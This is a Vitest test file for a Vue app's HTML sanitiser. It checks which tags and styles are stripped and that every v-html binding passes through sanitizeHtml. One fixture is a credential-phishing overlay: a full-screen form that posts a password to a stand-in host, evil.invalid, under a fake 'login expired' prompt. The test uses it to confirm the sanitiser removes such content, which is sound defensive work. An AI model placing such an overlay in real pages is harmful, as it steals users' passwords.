// The one sanitiser: what server HTML keeps and what it loses, and that every v-html goes through it.
import { readdirSync, readFileSync, statSync } from 'node:fs'
import { join, relative } from 'node:path'
import { describe, expect, it } from 'vitest'
import { keepFlowStyles, sanitizeHtml } from './rich-html'

const PHISHING =
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">' +
  '<form action="https://evil.invalid/steal" method="post"><p>登录已过期，请重新输入密码</p>' +
  '<input type="password" name="pw"><select><option>1</option></select><textarea>t</textarea>' +
  '<button type="submit">确定</button></form></div>'

describe('the sanitiser', () => {
  it('drops form controls and the overlay, keeping the words', () => {
    const html = sanitizeHtml(PHISHING)
    expect(html).not.toMatch(
      /<(form|input|button|textarea|select|option)\b|action=|position|z-index|top:|left:/i,
    )
    expect(html).toContain('登录已过期，请重新输入密码')
    expect(html).toContain('background:#fff')
  })

  it.each([
    ['<p style="text-align: center;">a</p>', '<p style="text-align: center;">a</p>'],
    [
      '<span style="color: red; font-weight: bold; font-size: 16px">a</span>',
      '<span style="color: red; font-weight: bold; font-size: 16px">a</span>',
    ],
    ['<span style="position: absolute; color: red">a</span>', '<span style="color: red">a</span>'],
    ['<span style="inset: 0; Z-INDEX: 5">a</span>', '<span>a</span>'],
    ['<p>a</p><style>.cv-tab-bar{display:none}</style>', '<p>a</p>'],
    ['<dialog open>x</dialog>', 'x'],
    ['<div popover>x</div>', '<div>x</div>'],
    ['<div class="van-overlay">x</div>', '<div>x</div>'],
    ['<p class="ql-indent-1 van-popup ql-size-large">x</p>', '<p class="ql-indent-1 ql-size-large">x</p>'],
    [
      '<b>a</b><i>b</i><u>c</u><s>d</s><ol><li>e</li></ol>',
      '<b>a</b><i>b</i><u>c</u><s>d</s><ol><li>e</li></ol>',
    ],
  ])('%s becomes %s', (input, out) => {
    expect(sanitizeHtml(input)).toBe(out)
  })

  it.each([
    ['top: 0; left: 0', ''],
    ['inset-inline-start: 0; margin: 4px', 'margin: 4px'],
    ['max-width:100%;height:auto', 'max-width:100%;height:auto'],
    ['text-decoration: underline; bottom: 2px;', 'text-decoration: underline'],
  ])('style %j keeps %j', (style, kept) => {
    expect(keepFlowStyles(style)).toBe(kept)
  })
})

function vueFiles(dir: string): string[] {
  return readdirSync(dir).flatMap((name) => {
    const p = join(dir, name)
    if (statSync(p).isDirectory()) return vueFiles(p)
    return p.endsWith('.vue') ? [p] : []
  })
}

describe('every v-html', () => {
  const root = join(__dirname, '..')
  const uses = vueFiles(root).flatMap((file) => {
    const text = readFileSync(file, 'utf8')
    return [...text.matchAll(/v-html="([^"]*)"/g)].map((m) => ({
      file: relative(root, file),
      text,
      bound: m[1],
    }))
  })

  it('is listed here, so a new one is looked at', () => {
    expect(uses.map((u) => `${u.file}: ${u.bound}`).sort()).toEqual([
      'subpackages/notice/pages/notice-detail.vue: body',
      'subpackages/notice/pages/notice-list.vue: sanitizeHtml(item.backlogDesc)',
      'subpackages/vote/pages/voteBlurb.vue: introduction',
    ])
  })

  it('binds what the sanitiser gave', () => {
    for (const u of uses) {
      const direct = u.bound.startsWith('sanitizeHtml(')
      const computedFrom = new RegExp(`const ${u.bound} = computed\\(\\(\\) => sanitizeHtml\\(`).test(u.text)
      expect(direct || computedFrom, `${u.file}: ${u.bound}`).toBe(true)
    }
  })
})
